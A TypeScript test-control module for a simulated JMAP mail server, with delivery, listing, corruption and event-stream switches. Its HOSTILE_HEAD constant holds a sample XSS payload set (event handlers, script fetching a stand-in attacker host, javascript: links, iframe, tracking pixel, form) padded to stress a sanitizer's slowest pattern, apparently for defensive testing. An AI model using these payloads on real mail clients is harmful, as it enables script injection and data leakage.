// The mail area's test controls: delivering a message to a user, the shape of the session
// resource, corrupted API answers, the event-stream ping and a compacted change log.
import { AUTH } from '../auth';
import { readBody } from '../core/body';
import { CONTROL_PREFIX, OK, type Sim, type SimApp } from '../core/context';
import { ApiError } from '../core/errors';
import { JMAP_SWITCHES, type JmapCorruption, type JmapSessionShape } from './jmap_routes';
import { JMAP, type JmapStateShape } from './jmap_state';
import { TELVAR } from './state';

export interface DeliverMail {
  /** User name or address of a seeded user with mail. */
  to: string;
  from?: { name?: string | null; email: string };
  subject?: string;
  text?: string;
  html?: string | null;
  seen?: boolean;
  /** A generated body instead of `text` and `html`: a hostile page padded to `sizeBytes`. */
  fixture?: { kind: 'hostile'; sizeBytes: number };
}

/** A message as the test controls list it. */
export interface ListedMail {
  id: string;
  subject: string;
  from: { name: string | null; email: string }[];
  to: { name: string | null; email: string }[];
  mailboxRoles: (string | null)[];
  keywords: string[];
  text: string;
  attachments: { partId: string; blobId: string; name: string | null; size: number }[];
  /** The Message-IDs the message answers and follows; null without. */
  inReplyTo: string[] | null;
  references: string[] | null;
}

/** Active content of every kind the sanitizer removes, each pointing at hosts a test can watch. */
const HOSTILE_HEAD =
  '<div onclick="alert(1)" onmouseover="alert(2)">Kampanya!</div><script>alert(3);fetch("https://saldirgan.example/s")</script>' +
  '<a href="javascript:alert(4)">Tıklayın</a><a href=" JaVaScRiPt:alert(5)">Burada</a>' +
  '<img src="https://izleyici.example/p.gif" onerror="alert(6)"><img srcset="https://izleyici.example/2x.gif 2x">' +
  '<iframe src="https://saldirgan.example/frame"></iframe><object data="https://saldirgan.example/o"></object>' +
  '<p style="background:url(https://saldirgan.example/bg.png)">İndirim</p>' +
  '<form action="https://saldirgan.example/f"><input name="p"></form>';

/** Hostile markup padded with the scanners' slowest pattern (tag openings among long space runs). */
export function hostileMailHtml(sizeBytes: number): string {
  const unit = `<${' '.repeat(64)}/${' '.repeat(64)}x`;
  const fill = Math.max(0, sizeBytes - HOSTILE_HEAD.length);
  return HOSTILE_HEAD + unit.repeat(Math.ceil(fill / unit.length)).slice(0, fill);
}

export interface JmapControl {
  /** Puts a new message into the user's inbox, as a delivery from outside would; gives its id. */
  deliverMail(mail: DeliverMail): { id: string };
  /** The user's messages, newest first, optionally only those in the folder of one role. */
  listMail(who: string, role?: string): ListedMail[];
  /** The bytes of one of the user's blobs, absent when there is none by that id. */
  mailBlob(who: string, blobId: string): Uint8Array | undefined;
  /** How the session resource is written from now on (merged into the current shape). */
  setJmapSessionShape(shape: JmapSessionShape): void;
  /** The next API answers (one per entry) are corrupted this way. */
  corruptNextJmapAnswers(kinds: JmapCorruption[]): void;
  /** The event streams' ping interval in ms, whatever the client asks (0: the client's value). */
  setJmapPingMs(ms: number): void;
  /** Ends every open event stream from the server's side, as a dropped connection would. */
  closeJmapEventStreams(): number;
  /** The user's change log is forgotten: older states answer cannotCalculateChanges. */
  forgetJmapChanges(username: string): void;
  /**
   * One state for every type ("shared", after every reset) or one per type ("perType"); states
   * handed out before a switch are no longer known.
   */
  setJmapStateShape(shape: JmapStateShape): void;
  /** The push registrations of a user: device ids with the fingerprint of their token. */
  pushDevices(who: string): { id: string; tokenHash: string }[];
}

const CORRUPTIONS: readonly JmapCorruption[] = ['truncated', 'notJson', 'oversize', 'notObject'];

export function jmapControls(sim: Sim): JmapControl {
  const switches = () => sim.slice(JMAP_SWITCHES);
  const mailUser = (who: string) => {
    const user = sim.slice(AUTH).findUserByIdentifier(who);
    if (user === undefined || !user.mailEnabled) throw new ApiError(404, 'NOT_FOUND', 'Posta kullanıcısı bulunamadı.');
    return user;
  };
  return {
    deliverMail(mail) {
      const size = mail.fixture?.sizeBytes;
      if (size !== undefined && (!Number.isInteger(size) || size < 0 || size > 4 * 1024 * 1024))
        throw new ApiError(400, 'VALIDATION_ERROR', 'sizeBytes 0-4194304 olmalı.', { field: 'sizeBytes' });
      const user = mailUser(mail.to);
      const account = sim.slice(JMAP).account(user);
      const inbox = account.mailboxByRole('inbox');
      if (inbox === undefined) throw new ApiError(409, 'CONFLICT', 'Gelen kutusu yok.');
      const html = mail.fixture !== undefined ? hostileMailHtml(mail.fixture.sizeBytes) : (mail.html ?? null);
      const email = account.addEmail({
        mailboxIds: { [inbox.id]: true },
        keywords: mail.seen === true ? { $seen: true } : {},
        from: [{ name: mail.from?.name ?? 'Dış Gönderici', email: mail.from?.email ?? 'gonderici@disari.example' }],
        to: [{ name: user.displayName, email: user.email }],
        cc: [],
        bcc: [],
        subject: mail.subject ?? 'Yeni ileti',
        receivedAt: new Date().toISOString().replace(/\.\d{3}Z$/, 'Z'),
        text: mail.fixture !== undefined ? 'Kampanya!' : (mail.text ?? 'Merhaba!'),
        html,
        attachments: [],
      });
      return { id: email.id };
    },
    listMail(who, role) {
      const account = sim.slice(JMAP).account(mailUser(who));
      const folder = role === undefined ? undefined : account.mailboxByRole(role);
      if (role !== undefined && folder === undefined) return [];
      return [...account.emails.values()]
        .filter((e) => folder === undefined || e.mailboxIds[folder.id] === true)
        .sort((a, b) => b.receivedAt.localeCompare(a.receivedAt))
        .map((e) => ({
          id: e.id,
          subject: e.subject,
          from: e.from,
          to: e.to,
          mailboxRoles: Object.keys(e.mailboxIds).map((id) => account.mailboxes.get(id)?.role ?? null),
          keywords: Object.keys(e.keywords),
          text: e.values['1'] ?? '',
          attachments: e.attachments.map((p) => ({ partId: p.partId, blobId: p.blobId, name: p.name, size: p.size })),
          inReplyTo: e.inReplyTo,
          references: e.references,
        }));
    },
    mailBlob(who, blobId) {
      return sim.slice(JMAP).account(mailUser(who)).blobs.get(blobId)?.bytes;
    },
    setJmapSessionShape(shape) {
      switches().shape = { ...switches().shape, ...shape };
    },
    corruptNextJmapAnswers(kinds) {
      for (const k of kinds)
        if (!CORRUPTIONS.includes(k)) throw new ApiError(400, 'VALIDATION_ERROR', `Bilinmeyen bozulma: ${k}.`);
      switches().corruptNext.push(...kinds);
    },
    setJmapPingMs(ms) {
      if (!Number.isInteger(ms) || ms < 0 || ms > 600_000)
        throw new ApiError(400, 'VALIDATION_ERROR', 'Süre 0-600000 ms olmalı.');
      switches().pingMs = ms;
    },
    closeJmapEventStreams() {
      const open = [...switches().openStreams];
      for (const close of open) close();
      return open.length;
    },
    forgetJmapChanges(username) {
      sim.slice(JMAP).account(mailUser(username)).forgetChanges();
    },
    setJmapStateShape(shape) {
      if (shape !== 'shared' && shape !== 'perType')
        throw new ApiError(400, 'VALIDATION_ERROR', 'shape "shared" ya da "perType" olmalı.', { field: 'shape' });
      sim.slice(JMAP).stateShape = shape;
    },
    pushDevices(who) {
      const user = mailUser(who);
      return [...sim.slice(TELVAR).pushDevices.values()]
        .filter((d) => d.userId === user.id)
        .map((d) => ({ id: d.id, tokenHash: d.tokenHash }));
    },
  };
}

export function mountJmapControls(app: SimApp, control: JmapControl): void {
  app.post(`${CONTROL_PREFIX}mail/deliver`, async (c) => {
    const body = await readBody(c);
    const from = body.optionalObject('from');
    return c.json(
      control.deliverMail({
        to: body.text('to'),
        ...(from !== undefined && { from: { name: from.optionalText('name') ?? null, email: from.text('email') } }),
        ...(body.optionalText('subject') !== undefined && { subject: body.optionalText('subject') }),
        ...(body.optionalText('text') !== undefined && { text: body.optionalText('text') }),
        ...(body.optionalText('html') !== undefined && { html: body.optionalText('html') }),
        ...(body.optionalBoolean('seen') !== undefined && { seen: body.optionalBoolean('seen') }),
        ...(body.optionalText('fixture') === 'hostile' && {
          fixture: { kind: 'hostile' as const, sizeBytes: body.optionalInteger('sizeBytes') ?? 512 * 1024 },
        }),
      }),
    );
  });
  app.get(`${CONTROL_PREFIX}mail/messages`, (c) => {
    const user = c.req.query('user');
    if (user === undefined) throw new ApiError(400, 'VALIDATION_ERROR', 'user gerekli.', { field: 'user' });
    return c.json({ items: control.listMail(user, c.req.query('role')) });
  });
  app.get(`${CONTROL_PREFIX}mail/blob`, (c) => {
    const bytes = control.mailBlob(c.req.query('user') ?? '', c.req.query('blobId') ?? '');
    if (bytes === undefined) throw new ApiError(404, 'NOT_FOUND', 'Blob bulunamadı.');
    return c.body(bytes.slice().buffer, 200, { 'Content-Type': 'application/octet-stream' });
  });
  app.post(`${CONTROL_PREFIX}jmap/session-shape`, async (c) => {
    control.setJmapSessionShape((await readBody(c, { allowEmpty: true })).raw as JmapSessionShape);
    return c.json(OK);
  });
  app.post(`${CONTROL_PREFIX}jmap/corrupt`, async (c) => {
    const kinds = (await readBody(c)).raw.kinds;
    if (!Array.isArray(kinds)) throw new ApiError(400, 'VALIDATION_ERROR', 'kinds bir liste olmalı.', { field: 'kinds' });
    control.corruptNextJmapAnswers(kinds as JmapCorruption[]);
    return c.json(OK);
  });
  app.post(`${CONTROL_PREFIX}jmap/state-shape`, async (c) => {
    control.setJmapStateShape((await readBody(c)).text('shape') as JmapStateShape);
    return c.json(OK);
  });
  app.get(`${CONTROL_PREFIX}mail/push-devices`, (c) => c.json({ items: control.pushDevices(c.req.query('user') ?? '') }));
  app.post(`${CONTROL_PREFIX}jmap/close-streams`, (c) => c.json({ closed: control.closeJmapEventStreams() }));
  app.post(`${CONTROL_PREFIX}jmap/ping`, async (c) => {
    control.setJmapPingMs((await readBody(c)).integer('ms'));
    return c.json(OK);
  });
}
